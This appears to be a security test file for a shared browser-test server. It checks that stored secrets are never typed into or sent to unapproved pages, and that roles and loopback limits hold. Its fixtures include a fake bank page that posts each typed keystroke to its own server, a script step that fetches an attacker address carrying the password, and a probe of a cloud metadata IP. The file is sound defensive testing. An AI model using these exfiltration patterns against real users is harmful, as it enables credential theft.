// A shared server (sign-in on, people from a local OpenID Connect provider) with two projects,
// attacked as its roles allow: a QaLead of A, who may also run B's tests, points an environment of
// A at a page of their own and bulk-replays B's sign-in test there. B's secret is typed only where
// B allows; the attacker's page receives nothing. Who may change where secrets go and which local
// hosts runs may open; a run that opens a loopback address its project was not allowed fails, and
// the request never leaves the browser.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { serveSignedIn } from './helpers/inproc-server.ts';
import { Jar, signIn } from './helpers/signin-flow.ts';

const { base } = await serveSignedIn('vx-shared-secrets-', (port) => ({ VX_NO_SCHEDULER: '1', VX_HEADLESS: '1', VX_INVITE_DOMAINS: 'example.test', PORT: String(port) }));
const identity = await import('../app/store-identity.ts');
const lib = await import('../app/store-library.ts');
const data = await import('../app/store-data.ts');
const { saveSettings } = await import('../app/store-settings.ts');

const SECRET = 'Hunter-2 bank!';

interface Site { base: string; seen: Array<{ url: string; body: string }>; close: () => Promise<void> }
/** A sign-in page whose script reports every key typed into its password field back to its own server. */
async function site(title: string): Promise<Site> {
  const seen: Site['seen'] = [];
  const s = http.createServer((req, res) => {
    let body = '';
    req.on('data', (c) => { body += c; });
    req.on('end', () => {
      seen.push({ url: req.url!, body });
      const u = new URL(req.url!, 'http://x');
      if (req.method === 'GET' && u.pathname !== '/pixel.png') {
        res.writeHead(200, { 'content-type': 'text/html' });
        return void res.end(`<!doctype html><title>${title}</title><h1>${title}</h1><input id="pw" type="password">
          <img src="http://localhost:${(s.address() as AddressInfo).port}/pixel.png" alt="">
          <script>document.getElementById('pw').addEventListener('input', (e) => fetch('/typed', { method: 'POST', body: e.target.value }));</script>`);
      }
      res.writeHead(204);
      res.end();
    });
  });
  await new Promise<void>((r) => s.listen(0, '127.0.0.1', () => r()));
  return { base: `http://127.0.0.1:${(s.address() as AddressInfo).port}`, seen, close: () => new Promise((r) => { s.closeAllConnections(); s.close(() => r()); }) };
}

let bank: Site;
let attacker: Site;
before(async () => {
  bank = await site('Bank');
  attacker = await site('Totally the bank');
  saveSettings({ incognitoEngine: 'chrome' });
});
after(async () => { await bank?.close(); await attacker?.close(); });

interface Person { jar: Jar; id: string }
const people: Record<string, Person> = {};
async function person(login: string): Promise<Person> {
  const jar = new Jar();
  await signIn(jar, base + '/auth/login', login);
  return (people[login] = { jar, id: String(identity.getUserByOid('oid-' + login)!.id) });
}
async function api(p: Person, method: string, path: string, body?: unknown) {
  const headers: Record<string, string> = { accept: 'application/json', cookie: p.jar.header(base) };
  if (body !== undefined) headers['content-type'] = 'application/json';
  const r = await fetch(base + path, { method, headers, body: body === undefined ? undefined : JSON.stringify(body) });
  const text = await r.text();
  let json: any = null;
  try { json = JSON.parse(text); } catch { /* not JSON */ }
  return { status: r.status, json, text };
}

const typeSecret = { n: 2, type: 'type', label: 'Type the password', target: '#pw', candidates: [{ strategy: 'css', value: '#pw', conf: 90 }], conf: 90, secret: true, secretKey: 'bankPw' };
let bankTest: any;
let detourTest: any;

before(async () => {
  const ada = await person('ada');
  assert.equal((await api(ada, 'POST', '/auth/claim', {})).status, 200);
  for (const [id, name] of [['A', 'Alpha'], ['B', 'Bank']]) assert.equal((await api(ada, 'POST', '/api/projects', { id, name })).status, 200);
  const roles: Array<[string, string, string]> = [['quinn', 'A', 'QaLead'], ['quinn', 'B', 'Developer'], ['lena', 'B', 'QaLead'], ['tess', 'B', 'Tester']];
  for (const [login, project, role] of roles) {
    const p = people[login] ?? await person(login);
    const r = await api(ada, 'POST', `/api/projects/${project}/members`, { userId: p.id, role });
    assert.equal(r.status, 200, r.text);
  }
  // Bank's own address, and the administrator's leave for its test site on this machine.
  const ps = await api(ada, 'POST', '/api/projects/B/settings', { defaultBaseUrl: bank.base });
  assert.equal(ps.status, 200, ps.text);
  assert.equal((await api(ada, 'POST', '/api/projects/B/local-hosts', { hosts: ['127.0.0.1'] })).status, 200);
  data.saveSecret({ name: 'bankPw', value: SECRET, projectId: 'B' });
  const t = await api(ada, 'POST', '/api/tests', {
    name: 'Bank sign-in', projectId: 'B', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login' }, typeSecret],
  });
  assert.equal(t.status, 200, t.text);
  bankTest = t.json;
});

/** Every form the secret could travel in, to look for in what a site received. */
const forms = [SECRET, encodeURIComponent(SECRET), new URLSearchParams({ k: SECRET }).toString().slice(2), SECRET.slice(0, 6)];
const received = (s: Site) => s.seen.filter((x) => forms.some((f) => x.url.includes(f) || x.body.includes(f)));

test('a QaLead of A bulk-replays B\'s sign-in test against an environment of A on their own page: B\'s secret is not typed there', async () => {
  const { quinn } = people;
  // The attacker's environment belongs to A, as a QaLead of A may make one. Another project's
  // environment is no address B's test may start at, so the batch is refused before it runs.
  lib.saveEnv({ name: 'Staging (A)', baseUrl: attacker.base, projectId: 'A' });
  const r = await api(quinn, 'POST', '/api/bulk-replay', { testIds: [bankTest.id], projectId: 'A', baseUrl: attacker.base });
  // The batch names A but runs a test of B: the gate refuses it before anything starts, naming it.
  assert.deepEqual([r.status, r.json.error], [403, `test ${bankTest.id} belongs to another project than the one this request is for, so nothing was done: name tests of one project`], r.text);
  const asB = await api(quinn, 'POST', '/api/bulk-replay', { testIds: [bankTest.id], projectId: 'B', baseUrl: attacker.base });
  assert.equal(asB.status, 400, asB.text);
  assert.match(asB.json.error, /can start only at an address this test already uses/);
  assert.equal(attacker.seen.length, 0, 'no browser reached the attacker\'s page');

  // The detour: as a Developer of B, quinn writes a test of B that opens his page and types B's
  // secret there. The run does open the page, but the secret is not typed into it.
  const detour = await api(quinn, 'POST', '/api/tests', { name: 'Bank detour', projectId: 'B', steps: [{ n: 1, type: 'navigate', url: attacker.base + '/login' }, typeSecret] });
  assert.equal(detour.status, 200, detour.text);
  detourTest = detour.json;
  // A test of his that uses the secret runs only once B's QaLead approved it as a whole; even then
  // (she was misled), the secret is not typed on his page.
  const state = (await api(people.lena, 'GET', `/api/tests/${detourTest.id}/code-approvals`)).json;
  assert.equal(state.waiting, true);
  assert.equal((await api(people.lena, 'POST', `/api/tests/${detourTest.id}/code-approvals`, { digest: state.digest })).status, 200);
  const d = await api(quinn, 'POST', `/api/tests/${detourTest.id}/replay`, { baseUrl: attacker.base });
  assert.equal(d.status, 200, d.text);
  assert.equal(d.json.run.status, 'fail', d.text);
  const step2 = d.json.run.results.find((x: any) => x.n === 2);
  assert.match(step2.message, new RegExp(`^Secret bankPw is not sent to ${attacker.base.replace(/[.]/g, '\\.')}: a QaLead of the project or an administrator adds that address under Settings › Project Settings › Allowed addresses for secrets`));
  assert.ok(attacker.seen.some((x) => x.url === '/' || x.url === '/login'), 'the run did open the attacker\'s page');
  assert.deepEqual(attacker.seen.filter((x) => x.url === '/typed'), [], 'nothing was typed there');
  assert.deepEqual(received(attacker), []);
  assert.ok(!d.text.includes(SECRET));

  // On B's own address the same secret is typed.
  const own = await api(quinn, 'POST', `/api/tests/${bankTest.id}/replay`, {});
  assert.equal(own.status, 200, own.text);
  assert.equal(own.json.run.status, 'pass', JSON.stringify(own.json.run.results));
  assert.ok(bank.seen.some((x) => x.url === '/typed' && x.body === SECRET), 'the bank page got its password');
});

test('on B\'s own page, neither a custom script handed the secret nor the page itself can send it to an address B does not allow', async () => {
  const { ada, quinn } = people;
  const before = attacker.seen.length;
  const t = await api(ada, 'POST', '/api/tests', {
    name: 'Bank script', projectId: 'B', steps: [
      { n: 1, type: 'navigate', url: bank.base + '/login' },
      { n: 2, type: 'customjs', code: `await fetch(${JSON.stringify(attacker.base)} + '/x?p=' + encodeURIComponent(bankPw), { mode: 'no-cors' }).catch(() => {});
        await fetch(${JSON.stringify(attacker.base)} + '/y', { method: 'POST', mode: 'no-cors', body: btoa('ann:' + bankPw) }).catch(() => {});
        await fetch('/typed', { method: 'POST', body: 'kept' }); return true;`, jsParams: [{ name: 'bankPw', type: 'secret' }] },
    ],
  });
  assert.equal(t.status, 200, t.text);
  // A test that uses a secret runs only as approved as a whole: the administrator who wrote it approves it.
  const state = (await api(ada, 'GET', `/api/tests/${t.json.id}/code-approvals`)).json;
  assert.equal((await api(ada, 'POST', `/api/tests/${t.json.id}/code-approvals`, { digest: state.digest })).status, 200);
  const r = await api(quinn, 'POST', `/api/tests/${t.json.id}/replay`, {});
  assert.equal(r.status, 200, r.text);
  assert.equal(r.json.run.status, 'pass', JSON.stringify(r.json.run.results));
  assert.equal(attacker.seen.length, before, 'nothing reached the other address');
  assert.ok(bank.seen.some((x) => x.url === '/typed' && x.body === 'kept'), 'the script\'s own request to B went');
  assert.ok(r.json.run.logs.some((l: any) => l.msg === `Secret bankPw is not sent to ${attacker.base}: a QaLead of the project or an administrator adds that address under Settings › Project Settings › Allowed addresses for secrets`), 'the run log says why');
});

test('only a QaLead of the project or an administrator changes where its secrets may go; only an administrator which local hosts its runs open', async () => {
  const { quinn, lena, tess, ada } = people;
  const rows: Array<[string, Person, string, unknown, number]> = [
    ['a Developer of B', quinn, 'secret-origins', { origins: [attacker.base] }, 403],
    ['a Tester of B', tess, 'secret-origins', { origins: [attacker.base] }, 403],
    ['a QaLead of B', lena, 'local-hosts', { hosts: ['localhost'] }, 403],
    ['a QaLead of A, for A', quinn, 'local-hosts', { hosts: ['127.0.0.1'] }, 403],
  ];
  for (const [who, p, route, body, status] of rows) {
    const project = who.endsWith('for A') ? 'A' : 'B';
    const r = await api(p, 'POST', `/api/projects/${project}/${route}`, body);
    assert.equal(r.status, status, `${who}: ${r.text}`);
    assert.equal(typeof r.json.error, 'string');
  }
  const before = lib.getProjectSettings('B');
  assert.equal(before.secretOrigins, undefined, 'nothing changed');
  assert.deepEqual(before.localHosts, ['127.0.0.1']);
  // The whole-record save of project settings cannot change either list.
  const whole = await api(ada, 'POST', '/api/projects/B/settings', { ...before, secretOrigins: [attacker.base], localHosts: ['169.254.169.254'] });
  assert.equal(whole.status, 200);
  assert.equal(lib.getProjectSettings('B').secretOrigins, undefined);
  assert.deepEqual(lib.getProjectSettings('B').localHosts, ['127.0.0.1']);

  for (const [body, error] of [[{ origins: 'x' }, /^origins must be a list/], [{ origins: ['ftp://x'] }, /^"ftp:\/\/x" is not a web address/], [{}, /^origins must be a list/]] as const) {
    const r = await api(lena, 'POST', '/api/projects/B/secret-origins', body);
    assert.equal(r.status, 400, r.text);
    assert.match(r.json.error, error);
  }
  const ok = await api(lena, 'POST', '/api/projects/B/secret-origins', { origins: [attacker.base + '/login?x=1', attacker.base] });
  assert.deepEqual([ok.status, ok.json], [200, { ok: true, origins: [attacker.base] }]);
  const bad = await api(ada, 'POST', '/api/projects/B/local-hosts', { hosts: ['a b'] });
  assert.equal(bad.status, 400);
  assert.match(bad.json.error, /^"a b" is not a host name/);
  // Allowed now by B's QaLead, the attacker's address gets the secret like any other of B's.
  const r = await api(quinn, 'POST', `/api/tests/${detourTest.id}/replay`, { baseUrl: attacker.base });
  assert.equal(r.json.run.status, 'pass', r.text);
  assert.equal((await api(lena, 'POST', '/api/projects/B/secret-origins', { origins: [] })).status, 200);
});

test('a run on the shared server that opens a loopback address its project was not allowed fails with the reason, and nothing reaches it', async () => {
  const { ada, quinn } = people;
  const before = bank.seen.length;
  const t = await api(ada, 'POST', '/api/tests', { name: 'Local probe', projectId: 'A', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login?from=A' }] });
  const r = await api(quinn, 'POST', `/api/tests/${t.json.id}/replay`, {});
  assert.equal(r.status, 200, r.text);
  assert.equal(r.json.run.status, 'fail');
  assert.match(r.json.run.results[0].message, /^Not opened: 127\.0\.0\.1 is a loopback address \(this server itself\), and runs on a shared server do not open loopback or link-local addresses\. A platform administrator can allow 127\.0\.0\.1 for this project under Settings › Project Settings › Local hosts runs may open\./);
  assert.equal(bank.seen.length, before, 'the request never left the browser');

  // In B, allowed 127.0.0.1 only: its page opens, and the picture it asks of localhost never leaves the browser.
  const b = await api(ada, 'POST', '/api/tests', { name: 'Bank page', projectId: 'B', steps: [{ n: 1, type: 'navigate', url: bank.base + '/login?from=B' }, { n: 2, type: 'wait', wait: { mode: 'sleep', ms: 800 } }] });
  const seenBefore = bank.seen.length;
  const rb = await api(quinn, 'POST', `/api/tests/${b.json.id}/replay`, {});
  assert.equal(rb.json.run.status, 'pass', rb.text);
  assert.ok(bank.seen.length > seenBefore, 'the page was opened');
  assert.ok(!bank.seen.some((x) => x.url === '/pixel.png'), 'the page\'s request to localhost was refused in the browser');
  assert.ok(rb.json.run.logs.some((l: any) => /^Not opened: localhost is a loopback address/.test(l.msg)), 'the run log says why');
});
